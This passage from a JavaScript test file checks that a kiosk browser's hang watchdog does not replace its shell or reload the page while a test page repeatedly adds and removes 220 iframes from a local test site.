  it('is not taken for a hang: while it adds and removes 220 frames of another site every 250 ms, nothing is replaced', async () => {
    ads.setPage('/f.html', '<p>f</p>');
    // On each round the page empties its box and adds 220 frames of the other site, whether or not
    // the last ones have finished loading. Frames therefore come and go about four times a second.
    dash.setPage(
      '/lumetra.html',
      `<h1 id="content">Panel</h1><div id="box"></div><script>
        setInterval(() => {
          navigator.sendBeacon('/churning');
          const box = document.getElementById('box');
          box.textContent = '';
          for (let i = 0; i < 220; i++) box.appendChild(Object.assign(document.createElement('iframe'), { src: 'https://ads.example.test/f.html' }));
        }, 250);
      </script>`,
    );
    dash.requests.length = 0;
    // Asked every half second, hung after 3 s: the churn starves the browser's DevTools work, its answers to
    // the host come later and later, the browser's own as late as the documents'.
    const hangWatch = { everyMs: 500, hungAfterMs: 3_000 };
    host = await startTestKiosk(testKioskSettings(dataDir, dash), {
      resolverRules: [dash.resolverRule, ads.resolverRule],
      trustedSpkiHashes: [dash.spkiHash, ads.spkiHash],
      hangWatch,
    });
    // Kept for the identity check in the loop: a shell that had been replaced would be a different
    // object.
    const shell = host.shell;
    // The watching starts when the churn is truly under way, with a round begun and at least one
    // foreign frame requested.
    await expect.poll(() => dash.requests.includes('/churning') && ads.requests.includes('/f.html'), { timeout: 30_000 }).toBe(true);
    // A property of a stretch of time: over three times the time a hang takes to be seen, nothing is replaced.
    const watchedUntil = performance.now() + 3 * hangWatch.hungAfterMs;
    while (performance.now() < watchedUntil) {
      expect(host.shell).toBe(shell);
      // Matches the start of the path, so a reload with a query string would count as well. The
      // single entry is the first load.
      expect(dash.requests.filter((path) => path.startsWith('/lumetra.html'))).toHaveLength(1);
      // The checks repeat every 500 ms over 9 s, about 18 rounds, so a replacement part way
      // through fails the test soon after it happens.
      await new Promise((resolve) => setTimeout(resolve, hangWatch.everyMs));
    }
  }, 120_000);
});
